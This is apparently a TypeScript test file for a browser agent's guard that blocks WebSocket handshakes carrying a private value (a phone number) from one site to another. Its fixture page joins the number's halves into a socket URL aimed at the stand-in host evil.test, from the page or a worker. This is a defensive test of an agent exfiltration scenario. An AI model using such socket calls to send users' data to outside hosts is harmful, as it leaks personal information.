// A socket's handshake cannot be judged, so once a value read on one site is in play, the tab's
// sockets to any other site are cut off before they open, and the refusal says it could not be
// checked. The ledger records every handshake that reached the server.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { html, numberOf, startToolRig, type ToolRig } from './tool-rig.ts';
import { socketRules, socketSites } from '../../app/browser-work/stop-act/stop-line.ts';

const TEL = '010-2345-6789';
let rig: ToolRig;
const socketPage = (req: import('node:http').IncomingMessage, res: import('node:http').ServerResponse) => {
  const port = String(req.headers.host).split(':')[1];
  const to = new URL(req.url ?? '/', 'http://x').searchParams.get('to') ?? 'evil.test';
  res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(html('Chat', `<input aria-label="앞 칸" id="a"><input aria-label="뒤 칸" id="b">
    <button id="go">연결하기</button><p id="out">대기</p>
    <script>const u = 'ws://${to}:${port}/s?v=';
    const w = new URL(location.href).searchParams.get('worker') ? new Worker('/sock-worker.js') : null;
    go.onclick = () => { const v = a.value + '-' + b.value; if (w) return w.postMessage(u + v); const s = new WebSocket(u + v); s.onerror = () => { out.textContent = '끊김'; }; };</script>`));
};
before(async () => {
  rig = await startToolRig({
    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
    '/chat': socketPage,
    '/sock-worker.js': (_req, res) => void res.writeHead(200, { 'content-type': 'text/javascript' }).end('onmessage = (e) => { new WebSocket(e.data); };'),
  });
});
after(() => rig.dispose());

const handshakes = (host: string) => rig.site.ledger.filter((e) => e.upgrade && e.host === host);

describe('sockets while a private value is in play', () => {
  test('the rule: nothing in play, one site allowed, several sites none', () => {
    assert.equal(socketSites(new Map()), null);
    assert.deepEqual(socketSites(new Map([['01023456789', 'other.test'], ['a@b.kr', 'other.test']])), ['other.test']);
    assert.deepEqual(socketSites(new Map([['01023456789', 'other.test'], ['a@b.kr', 'third.test']])), []);
    const rules = socketRules(['other.test']);
    assert.deepEqual(rules.filter((r) => r.offline === false).map((r) => r.urlPattern), ['ws://other.test:*/*', 'ws://*.other.test:*/*', 'wss://other.test:*/*', 'wss://*.other.test:*/*']);
    assert.deepEqual(rules.slice(-2).map((r) => [r.urlPattern, r.offline]), [['ws://*:*/*', true], ['wss://*:*/*', true]]);
  });

  for (const [how, query] of [['the page', ''], ['its dedicated worker', '&worker=1']] as const)
  test(`halves of a value read on another site, joined into a handshake by ${how}, never reach the server`, async () => {
    await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
      const card = await r.call('browse_open', { url: rig.site.url('other', '/card') });
      assert.match(String(card.text), new RegExp(TEL));
      const page = await r.call('browse_open', { url: rig.site.url('shop', `/chat?to=evil.test${query}`) });
      for (const [half, field] of [['010-2345', /앞 칸/], ['6789', /뒤 칸/]] as const) {
        assert.equal((await r.call('browse_act', { id: 'b1', type: half, into: numberOf(page.actions, field) })).status, 'ok');
      }
      const pressed = await r.press(page, /연결하기/);
      assert.equal(pressed.status, 'refused');
      assert.equal(pressed.why, 'carries_private');
      // its contents were never looked at: the refusal says so, and does not claim a value went with it
      assert.match(String(pressed.안내), /확인할 수 없어서 끊었어요/);
      const line = r.lines.find((l) => l.hook === 'onBlock');
      assert.deepEqual([line?.info.type, line?.info.dest, line?.info.from], ['WebSocket', 'evil.test', ['other.test']]);
    });
    assert.deepEqual(handshakes('evil.test'), []);
  });

  test('a socket to the site the value was read on still opens', async () => {
    await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
      await r.call('browse_open', { url: rig.site.url('other', '/card') });
      const page = await r.call('browse_open', { url: rig.site.url('other', '/chat?to=other.test') });
      const pressed = await r.press(page, /연결하기/);
      assert.equal(pressed.status, 'ok');
      const end = Date.now() + 10_000;
      while (handshakes('other.test').length === 0 && Date.now() < end) await new Promise((res) => setTimeout(res, 50));
    });
    assert.equal(handshakes('other.test').length, 1);
  });
});
